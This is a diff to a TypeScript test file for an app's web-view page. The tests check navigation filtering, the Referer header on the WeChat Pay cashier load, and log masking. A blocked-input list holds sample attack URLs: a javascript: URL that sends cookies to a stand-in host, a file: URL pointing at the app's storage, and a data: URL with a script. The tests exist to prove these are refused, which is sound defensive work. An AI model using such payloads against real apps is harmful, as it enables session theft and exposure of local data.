@@ -6,6 +6,7 @@ import { settings } from '../../config/settings';
 import { WebHost } from '../../platform/host/web_host';
 import { registerPlatform } from '../../platform/registry';
 import { nativeWebView } from '../../platform/webview/native';
+import { webWebView } from '../../platform/webview/web';
 import { captureLog } from '../../testing/boot';
 import type { JsonValue } from '../../utils/json_value';
 import { SimpleWebViewPage } from './simple_web_view_page';
@@ -15,8 +16,9 @@ const CHANNEL = 'WebViewChannel';
 /**
  * The Android host's side of the native web views. Like `shouldOverrideUrlLoading`, it asks the
  * app before every navigation, the first load included, and loads only what the app lets through.
+ * A host that does not ask about its own loads (`asksAboutLoads` false) loads what it is told to.
  */
-function nativeWebViewHost() {
+function nativeWebViewHost({ asksAboutLoads = true } = {}) {
   const host = new WebHost();
   const ids: number[] = [];
   const loads: { url: string; headers: JsonValue | undefined }[] = [];
@@ -38,12 +40,14 @@ function nativeWebViewHost() {
   for (const method of ['setJavaScriptEnabled', 'setBackgroundColor', 'setFrame', 'dispose']) host.define(CHANNEL, method, async () => null);
   host.define(CHANNEL, 'loadRequest', async (args) => {
     const { id, url, headers } = args as { id: number; url: string; headers: JsonValue };
-    await ask(id, url, headers);
+    if (asksAboutLoads) await ask(id, url, headers);
+    else loads.push({ url, headers });
     return null;
   });
 
   return {
     host,
+    ids,
     loads,
     questions,
     /** The page shown in the web view navigates by itself (a tapped link, a script). */
@@ -85,9 +89,16 @@ const TERMS = 'http://127.0.0.1:9/terms.html';
 const PAY = 'weixin://wap/pay?prepayid=wx201410272009395522657a690389285100&package=2150917749&sign=C380BEC2BFD727A4B6845133519F3AD6';
 const CASHIER = `https://${settings.wxpayCashierHost}/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=wx2016&package=1&Referer=https%3A%2F%2Fshop.example.com%2Forder%2F7`;
 
+/** Opens the page and waits until the host has created its web view and heard whatever the page sent it. */
 async function openPage(url: string) {
   render(<SimpleWebViewPage title="" url={url} />);
-  await waitFor(() => expect(device.questions).not.toHaveLength(0));
+  await waitFor(() => expect(device.ids).not.toHaveLength(0));
+  await act(async () => {});
+}
+
+function useHost(options: { asksAboutLoads: boolean }) {
+  device = nativeWebViewHost(options);
+  registerPlatform('host', device.host);
 }
 
 describe('the web page on a device', () => {
@@ -112,21 +123,23 @@ describe('the web page on a device', () => {
   });
 
   it.each([
-    ['opened with it', async () => await openPage(CASHIER)],
+    ['opened with it', false, async () => await openPage(CASHIER)],
     [
       'led to it by the page',
+      true,
       async () => {
         await openPage(TERMS);
         await act(async () => void (await device.pageNavigates(CASHIER)));
       },
     ],
-  ])('loads the WeChat Pay cashier once, with its Referer, when %s', async (_name, reach) => {
+  ])('loads the WeChat Pay cashier once, with its Referer, when %s', async (_name, reachedByPage, reach) => {
     await reach();
 
     await waitFor(() => expect(device.loads.filter((load) => load.url === CASHIER)).toHaveLength(1));
     expect(device.loads.filter((load) => load.url === CASHIER)).toEqual([{ url: CASHIER, headers: { Referer: 'https://shop.example.com' } }]);
-    // Asked once for the navigation, once for the reload that carries the header.
-    expect(device.questions.filter((url) => url === CASHIER)).toHaveLength(2);
+    // The page decides its own load before the host hears of it; the host asks once more only
+    // where the page led it there.
+    expect(device.questions.filter((url) => url === CASHIER)).toHaveLength(reachedByPage ? 2 : 1);
   });
 
   it('writes navigations to the log with every query value masked', async () => {
@@ -139,5 +152,57 @@ describe('the web page on a device', () => {
       'blocking navigation to {url: weixin://wap/pay?prepayid=******&package=******&sign=******}',
     ]);
     expect(lines.join('\n')).not.toMatch(/eyJhbGciOiJIUzI1NiJ9|wx201410272009395522657a690389285100/);
+  });
+});
+
+const BLOCKED = [
+  ['javascript:', 'javascript:fetch("https://evil.test/"+document.cookie)', 'javascript:******'],
+  ['file:', 'file:///data/data/com.tarnvik.velmora/shared_prefs/CapacitorStorage.xml', 'file:///data/data/com.tarnvik.velmora/shared_prefs/CapacitorStorage.xml'],
+  ['data:', 'data:text/html,<script>alert(1)</script>', 'data:******'],
+  ['intent:', 'intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
+] as const;
+
+describe.each([
+  ['a host that asks about every navigation', true],
+  ['a host that does not ask about the loads it is told to make', false],
+])('the web page on a device, with %s', (_name, asksAboutLoads) => {
+  beforeEach(() => useHost({ asksAboutLoads }));
+
+  it.each(BLOCKED)('loads nothing, hands nothing on and says so when it is opened with a %s address', async (_scheme, url, logged) => {
+    await openPage(url);
+    expect(device.loads).toEqual([]);
+    expect(launched).toEqual([]);
+    expect(lines).toContain(`blocking navigation to {url: ${logged}, loaded: false}`);
+    expect(document.body.textContent).toContain('无法打开此页面');
+  });
+
+  it.each(BLOCKED)('refuses a %s navigation of the page after its own load, and after the cashier reload', async (_scheme, url) => {
+    await openPage(CASHIER);
+    await waitFor(() => expect(device.loads.map((load) => load.url)).toEqual([CASHIER]));
+    expect(await device.pageNavigates(url)).toBe('prevent');
+    await act(async () => void (await device.pageNavigates(TERMS)));
+    expect(await device.pageNavigates(url)).toBe('prevent');
+    expect(launched).toEqual([]);
+  });
+
+  it('loads an ordinary address once and writes one line for it', async () => {
+    await openPage(TERMS);
+    expect(device.loads).toEqual([{ url: TERMS, headers: {} }]);
+    expect(lines.filter((line) => / navigation to /.test(line))).toEqual([`allowing navigation to {url: ${TERMS}}`]);
+  });
+});
+
+describe('the web page in a browser frame', () => {
+  beforeEach(() => registerPlatform('webView', webWebView));
+
+  it.each<[string, string, string | undefined, string[]]>([
+    ['an ordinary address', TERMS, TERMS, []],
+    ['a WeChat payment link', PAY, undefined, [PAY]],
+    ['a javascript: address', 'javascript:alert(1)', undefined, []],
+  ])('puts the first load through the filter: %s', async (_name, url, shown, handedOn) => {
+    render(<SimpleWebViewPage title="" url={url} />);
+    await act(async () => {});
+    expect(document.querySelector('iframe')?.getAttribute('src') ?? undefined).toBe(shown);
+    expect(launched).toEqual(handedOn);
   });
 });
